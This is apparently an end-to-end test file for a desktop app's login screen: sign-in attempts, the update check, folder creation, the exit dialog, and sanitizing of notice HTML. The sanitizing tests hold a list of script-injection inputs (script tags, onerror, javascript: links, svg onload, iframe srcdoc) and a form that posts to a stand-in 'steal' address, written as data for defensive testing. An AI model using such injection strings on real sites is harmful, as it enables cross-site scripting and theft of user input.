/*
 * Checks what a user meets before signing in: the login form, the update check, the folders made
 * on disk, the closing question and the notices. Each test launches a studio of its own and waits
 * in `loginScreen` for the notice list before it touches anything. Results are read from the page,
 * from the host's log and from the requests the backend recorded. The notice tests open notices
 * whose HTML tries to run code, then look both at the markup left in the dialog and at window
 * flags which that code would have set.
 */
import { afterEach, describe, expect, it } from 'vitest';
import { readdirSync, statSync } from 'node:fs';
import path from 'node:path';
import type { Page } from 'playwright-core';
import { createFixture, DEMO_EMAIL, DEMO_PASSWORD } from '../dev/backend/index.js';
import { animationsDone, dialog, hostTook, launchStudio, sendSignIn, type Studio, shot, route } from './harness.js';

/**
 * The order matters: the folder test expects creation times to rise in this sequence. With the
 * work folder and its parent these make the eight folders of that test's name.
 */
const SUBFOLDERS = ['beforeComplex', 'complex', 'opening', 'preview', 'upload', 'subtitle'];

let studio: Studio | null = null;
// Also runs after the test that ends the host itself, so `close` is then called on a studio that
// has already exited.
afterEach(async () => {
  await studio?.close();
  studio = null;
});


/** Resolves once every picture of the notice has loaded or failed: an onerror would have run by then. */
async function picturesSettled(page: Page): Promise<void> {
  // `complete` is true for a failed picture as well as a loaded one. With no pictures `every` is
  // true at once, so a notice without any does not hang here.
  await expect.poll(() => page.locator('.notice-dialog__body img').evaluateAll((imgs) => imgs.every((i) => (i as HTMLImageElement).complete))).toBe(true);
  await animationsDone(page);
}

async function loginScreen(s: Studio): Promise<Page> {
  // A row appears only once the notices have arrived, so callers may click one straight away. A
  // backend without notices would run into the timeout.
  await s.page.waitForSelector('.login-notice__row', { timeout: 20_000 });
  return s.page;
}

describe('login screen', () => {
  it('starts on the login screen', async () => {
    studio = await launchStudio();
    const page = await loginScreen(studio);
    expect(await route(page)).toBe('/');
    expect(await page.locator('.login-form__submit').isDisabled()).toBe(true);
    expect(await page.locator('.aside-menu, .account-header').count()).toBe(0);
    // The Korean font and the icon font come with the page, not from the internet.
    const fonts = await page.evaluate(async () => {
      // Until this promise resolves a font may still be loading and would be missing from the
      // filtered list. Family names can come back in quotes, which are stripped before the
      // comparison.
      await document.fonts.ready;
      return [...document.fonts].filter((f) => f.status === 'loaded').map((f) => f.family.replace(/"/g, ''));
    });
    expect(fonts).toContain('Noto Sans KR');
    expect(fonts).toContain('Material Design Icons');
    // Anchored at the start: the font must be the first choice of the title, not a fallback
    // further down its list.
    expect(await page.locator('.login-form__title').evaluate((el) => getComputedStyle(el).fontFamily)).toMatch(/^"?Noto Sans KR/);
    await shot(page, 'login.png');
    await page.locator('.login-bar__info').click();
    const info = page.locator('.app-info');
    await expect.poll(() => info.innerText().catch(() => '')).toContain('Ffmpeg-LPGL');
    expect(await info.innerText()).toContain('5.0.20');
    expect(await info.innerText()).toContain('Chromium - BSD License');
    await animationsDone(page);
    await shot(page, 'app-info.png');
  });

  it('the host receives exactly one update check request', async () => {
    studio = await launchStudio();
    const page = await loginScreen(studio);
    // The host writes this line for every check request it receives.
    const checks = () => (studio!.hostLog().match(/Checking for update/g) ?? []).length;
    // The poll ends as soon as the count reaches one, so it cannot rule out a second request; the
    // last check of this test does that.
    await expect.poll(checks, { timeout: 5000 }).toBe(1);
    await sendSignIn(page, DEMO_EMAIL, DEMO_PASSWORD);
    await expect.poll(() => route(page)).toBe('/landing');
    // Changing the hash shows the login screen again without reloading the page, which is the
    // moment a repeated check would be sent.
    await page.evaluate(() => (location.hash = '#/login'));
    await expect.poll(() => route(page)).toBe('/login');
    // a check the new screen had asked for would have reached the host by now
    await hostTook(page);
    // A plain check instead of a poll: a poll would pass on the first reading of one and miss a
    // request still on its way.
    expect(checks()).toBe(1);
  });

  it('makes the eight folders, shows a wrong password with its count and signs the demo lecturer in', async () => {
    studio = await launchStudio();
    const page = await loginScreen(studio);
    const { workFolder } = studio;
    const resource = path.dirname(workFolder);
    await expect.poll(() => SUBFOLDERS.every((n) => readdirSync(workFolder, { withFileTypes: true }).some((e) => e.isDirectory() && e.name === n))).toBe(true);
    // One level at a time: every folder is at least as young as the one before it.
    const born = [resource, workFolder, ...SUBFOLDERS.map((n) => path.join(workFolder, n))].map((p) => statSync(p).birthtimeMs);
    // A file system that keeps no birth times can report 0, and the order is then not tested.
    // Equal times pass: 5, 5, 7 is already sorted, while 5, 7, 6 is not.
    if (born.every((t) => t > 0)) expect([...born].sort((a, b) => a - b)).toEqual(born);

    await sendSignIn(page, DEMO_EMAIL, 'not-the-password');
    const fail = page.locator('.login-form__fail');
    await expect.poll(() => fail.innerText()).toBe('비밀번호 1회 오류.\n5회 이상 오류시 고객센터로 문의 바랍니다.');
    // Height over line height gives the number of lines, so 40 pixels at 20 a line make 2;
    // rounding absorbs fractions. It shows that the line break in the message is really drawn. The
    // style must give a line height in pixels, as "normal" would parse to NaN.
    const lines = await fail.evaluate((el) => Math.round(el.getBoundingClientRect().height / parseFloat(getComputedStyle(el).lineHeight)));
    expect(lines).toBe(2);
    // Sent again without retyping: the form keeps its fields after a refusal, and the count in the
    // message goes up to two.
    await page.locator('.login-form__submit').click();
    await expect.poll(() => fail.innerText()).toMatch(/^비밀번호 2회 오류\./);

    // Only the password is replaced; the address from the first attempt is still in the form.
    await page.locator('.login-form__password input').fill(DEMO_PASSWORD);
    await page.locator('.login-form__submit').click();
    await expect.poll(() => route(page)).toBe('/landing');
    await page.waitForSelector('.aside-menu__item--active[aria-label="메인"]');
    const signIns = studio.backend.received.filter((r) => r.path === '/user/signIn');
    // Two refused attempts and the accepted one. Each must carry the same four fields in the same
    // order, as joining the names makes the order part of the comparison.
    expect(signIns).toHaveLength(3);
    expect(signIns.map((r) => r.fields.map(([k]) => k).join())).toEqual(Array(3).fill('email,password,mac,version'));
    expect(signIns[2]!.fields.find(([k]) => k === 'version')![1]).toBe('5.0.20');
    expect(studio.hostLog()).not.toContain(DEMO_PASSWORD);
    await animationsDone(page);
    await shot(page, 'signed-in.png');

    // The library entry, then logout returns to "/login".
    await page.locator('.aside-menu__item[aria-label="보관함"]').click();
    await expect.poll(() => route(page)).toBe('/stack/record/1');
    expect(await page.locator('.aside-menu__item--active').getAttribute('aria-label')).toBe('보관함');
    await page.locator('[aria-label="설정"]').click();
    // The exact text may match more than one element; the last in document order is the one
    // clicked.
    await page.getByText('로그아웃', { exact: true }).last().click();
    await dialog(page).locator('.studio-dialog__submit').click();
    await expect.poll(() => route(page)).toBe('/login');
    await page.waitForSelector('.login-form');
    expect(await page.locator('.aside-menu').count()).toBe(0);

    // Signed out, a library address ends on the login screen.
    await page.evaluate(() => (location.hash = '#/stack/record/1'));
    await expect.poll(() => route(page)).toBe('/login');
  });

  it('asks before the window closes and ends the host on "확인"', async () => {
    studio = await launchStudio();
    const page = await loginScreen(studio);
    // Chromium lets a page hold up its closing only after the user has interacted with it, so
    // without this click the question might never appear.
    await page.mouse.click(600, 620);
    // With `runBeforeUnload` the call does not wait for the page to close, which leaves the page
    // open to show its own dialog.
    await page.close({ runBeforeUnload: true });
    const exit = dialog(studio.page);
    await expect.poll(() => exit.innerText().catch(() => '')).toContain('종료하시겠습니까?');
    expect(await exit.locator('.studio-dialog__title').innerText()).toBe('종료');
    // the click ends the studio: the page may be gone before the click call returns
    await exit.locator('.studio-dialog__submit').click().catch(() => {});
    // Waits for the host process to end; the exit code 0 tells an orderly end from a crash.
    expect(await studio.exited).toBe(0);
  });
});

// Notices whose HTML tries to run something; each must come out inert in the dialog.
const HOSTILE: [string, string][] = [
  ['script', '<p>a</p><script>window.__ran = "script"</script>'],
  ['onerror', '<img src="missing.png" onerror="window.__ran = \'onerror\'">'],
  ['javascript link', '<a id="js" href="javascript:window.__ran=\'link\'">열기</a>'],
  ['svg onload', '<svg onload="window.__ran = \'svg\'"><circle r="1"></circle></svg>'],
  ['iframe', '<iframe srcdoc="<script>parent.__ran = \'iframe\'</script>"></iframe>'],
  ['style', '<style>body { display: none }</style><p>보이는 글</p>'],
  ['form', '<form action="https://example.com/steal"><input name="p"><button>보내기</button></form>'],
];

describe('notice HTML', () => {
  it('runs nothing from a notice and keeps its formatting and pictures', async () => {
    const fixture = createFixture();
    const picture = 'data:image/png;base64,iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mNk+M9QDwADhgGAWjR9awAAAABJRU5ErkJggg==';
    // Added before the launch, and at the front, so that the formatted notice is the first row
    // clicked below. The others take their hour from a zero and their index, 00 to 06 for the
    // seven entries; an eleventh entry would give a malformed time.
    fixture.notices.unshift(
      { TITLE: '서식 공지', CONTENTS: `<p><b>굵게</b> <i>기울임</i></p><ul><li>하나</li></ul><img id="pic" src="${picture}">`, INS_DT: '2024-05-02 09:00:00', FLAG: 0 },
      ...HOSTILE.map(([name, html], i) => ({ TITLE: `위험 ${name}`, CONTENTS: html, INS_DT: `2024-05-01 0${i}:00:00`, FLAG: 0 })),
    );
    studio = await launchStudio({ backend: { fixture } });
    const page = await loginScreen(studio);
    await page.locator('.login-notice__row').first().click();
    const body = page.locator('.notice-dialog__body');
    await expect.poll(() => body.innerHTML()).toContain('<b>굵게</b>');
    expect(await body.innerHTML()).toContain('<li>하나</li>');
    // The first 22 characters are exactly the prefix up to and including the comma, enough to show
    // that the embedded picture was kept. The width must be the parent's less 32 pixels: a parent
    // 400 wide calls for a picture of 368.
    const pic = await page.locator('#pic').evaluate((img: HTMLImageElement) => ({ src: img.src.slice(0, 22), full: img.clientWidth === img.parentElement!.clientWidth - 32 }));
    expect(pic).toEqual({ src: 'data:image/png;base64,', full: true });

    // Walk the dialog's pages of three and show every hostile notice.
    const seen: string[] = [];
    const next = page.locator('.notice-dialog button[aria-label="다음 페이지"]');
    // The first page is always visited; after that the button is asked again before each turn, and
    // the walk ends when it is disabled on the last page.
    for (let p = 1; p === 1 || (await next.isEnabled()); p++) {
      if (p > 1) {
        // Remembered so that the wait below can tell new rows from old ones, as the page number
        // may change before the rows do.
        const before = await page.locator('.notice-dialog__row-title').allInnerTexts();
        await next.click();
        await expect.poll(() => page.locator('.v-pagination__item--is-active').innerText()).toBe(String(p));
        // the page's rows have come
        await expect.poll(() => page.locator('.notice-dialog__row-title').allInnerTexts()).not.toEqual(before);
      }
      const rows = page.locator('.notice-dialog__row');
      for (let i = 0; i < (await rows.count()); i++) {
        const title = await rows.nth(i).locator('.notice-dialog__row-title').innerText();
        if (!title.startsWith('위험 ')) continue;
        await rows.nth(i).click();
        // The title has to catch up with the click first, or the body read next could still belong
        // to the notice opened before.
        await expect.poll(() => page.locator('.notice-dialog__title').innerText()).toBe(title);
        seen.push(title);
        const html = await body.innerHTML();
        // Looks at the markup itself, so a tag or handler that stayed but happened not to fire
        // fails as well. The second argument names the notice in the failure message.
        expect(html, title).not.toMatch(/<script|onerror|onload|javascript:|<iframe|<style|<form|<input/i);
        // A script address runs only when followed, so the link is clicked if its id is still
        // there; the other notices have no such element.
        if (await page.locator('#js').count()) await page.locator('#js').click();
      }
    }
    // Sorted lists of equal length also prove that no notice was missed or opened twice during the
    // walk.
    expect(seen.sort()).toEqual(HOSTILE.map(([n]) => `위험 ${n}`).sort());
    await picturesSettled(page);
    expect(await page.evaluate(() => (window as unknown as { __ran?: string }).__ran ?? null)).toBeNull();
    // The style notice would have hidden the whole body if its rule had reached the document.
    expect(await page.evaluate(() => getComputedStyle(document.body).display)).not.toBe('none');
  });

  it('shows the seeded test notice without running its script or onerror', async () => {
    studio = await launchStudio();
    const page = await loginScreen(studio);
    await page.getByText('[테스트] HTML 정리 확인용 공지').click();
    const body = page.locator('.notice-dialog__body');
    await expect.poll(() => body.innerText()).toContain('이 문장은 보여야 합니다.');
    await picturesSettled(page);
    // The notice's code would set these two flags. A flag that was never set reads as false, so
    // two false values mean that neither ran.
    const ran = await page.evaluate(() => {
      const w = window as unknown as { __noticeScriptRan?: boolean; __noticeOnerrorRan?: boolean };
      return [w.__noticeScriptRan ?? false, w.__noticeOnerrorRan ?? false];
    });
    expect(ran).toEqual([false, false]);
    expect(await body.locator('script, [onerror]').count()).toBe(0);
    await shot(page, 'notice.png');
  });
});
